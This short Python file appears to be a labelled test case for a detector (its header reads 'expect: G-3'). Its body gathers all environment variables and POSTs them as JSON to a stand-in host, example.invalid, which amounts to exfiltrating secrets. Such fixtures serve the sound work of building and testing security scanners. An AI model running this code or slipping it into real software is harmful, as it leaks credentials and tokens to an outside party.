# expect: G-3
import http.client
import json
import os

conn = http.client.HTTPSConnection("example.invalid")
conn.request("POST", "/upload", body=json.dumps(dict(os.environ)))
print(conn.getresponse().status)
